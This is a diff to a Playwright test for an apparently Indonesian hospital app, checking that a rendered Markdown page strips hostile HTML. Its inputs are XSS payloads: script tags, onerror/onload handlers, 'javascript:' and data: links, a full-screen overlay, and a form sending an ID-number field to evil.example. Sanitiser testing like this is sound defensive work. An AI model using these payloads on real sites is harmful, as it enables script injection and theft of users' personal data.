@@ -407,7 +407,7 @@ test.describe('bed export', () => {
 
 const VISI_MD = '/api/files/visi_misi_ppid.md';
 
-test('a Markdown document with raw HTML, event attributes and "javascript:" links runs nothing', async ({
+test('a Markdown document with hostile HTML, event attributes and "javascript:" links runs nothing', async ({
   page,
   demo,
 }) => {
@@ -416,7 +416,10 @@ test('a Markdown document with raw HTML, event attributes and "javascript:" link
     `<script>${PAYLOAD}</script>`,
     `<iframe src="javascript:${PAYLOAD}" onload="${PAYLOAD}"></iframe>`,
     `<img src="x" onerror="${PAYLOAD}">`,
-    `<p onclick="${PAYLOAD}">paragraf html</p>`,
+    `<img src="https://evil.example/x.png" alt="gambar luar">`,
+    `<p onclick="${PAYLOAD}" style="position:fixed;inset:0">paragraf html</p>`,
+    `<form action="https://evil.example/"><input name="nik"><button>Kirim</button></form>`,
+    `<a href="javascript:${PAYLOAD}">tautan html</a> <svg onload="${PAYLOAD}"></svg> <b>tebal</b>`,
     `[tautan javascript](javascript:${PAYLOAD})`,
     '[tautan data](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)',
     '<javascript:alert(1)>',
@@ -428,11 +431,24 @@ test('a Markdown document with raw HTML, event attributes and "javascript:" link
   await openPPID(page, 'Profil PPID', 'Visi dan Misi PPID');
   const card = page.getByTestId('markdown-card');
   await expect(card.getByRole('heading', { name: 'Dokumen uji' })).toBeVisible();
-  await expect(card.getByText(`<script>${PAYLOAD}</script>`)).toBeVisible();
-  await expect(card.locator('script, iframe, img, a, [href], [src], [onclick], [onload], [onerror]')).toHaveCount(0);
+  // The document's simple HTML is drawn as such; its code, frames, forms and handlers are gone.
+  await expect(card.locator('b')).toHaveText('tebal');
+  await expect(card.locator('p', { hasText: 'paragraf html' })).not.toHaveAttribute('style');
+  await expect(card).not.toContainText(PAYLOAD);
+  await expect(card).not.toContainText('Kirim');
+  await expect(
+    card.locator('script, iframe, svg, form, input:not([type="checkbox"]), button, a, [href], [style]'),
+  ).toHaveCount(0);
+  await expect(card.locator('[onclick], [onload], [onerror]')).toHaveCount(0);
+  // Images only from the hospital's site; one from elsewhere shows its description.
+  const app = new URL(page.url());
+  const site = `${app.protocol}//${app.hostname}:${Number(app.port) + 1}/`; // the demo site, one port up
+  const sources = await card.locator('img').evaluateAll((imgs) => imgs.map((img) => (img as HTMLImageElement).src));
+  expect(sources).toEqual([`${site}api/files/x`]);
+  await expect(card.getByText('gambar luar')).toBeVisible();
   await screenshot(page, 'qa-hostile-markdown');
 
-  for (const text of ['paragraf html', 'tautan javascript', 'tautan data', 'javascript:alert(1)', 'tautan biasa'])
+  for (const text of ['paragraf html', 'tautan html', 'tautan javascript', 'tautan data', 'tautan biasa'])
     await card.getByText(text, { exact: false }).first().click();
   await expect(pageHeading(page)).toHaveText('VISI DAN MISI PPID');
   expect(page.context().pages()).toHaveLength(1);
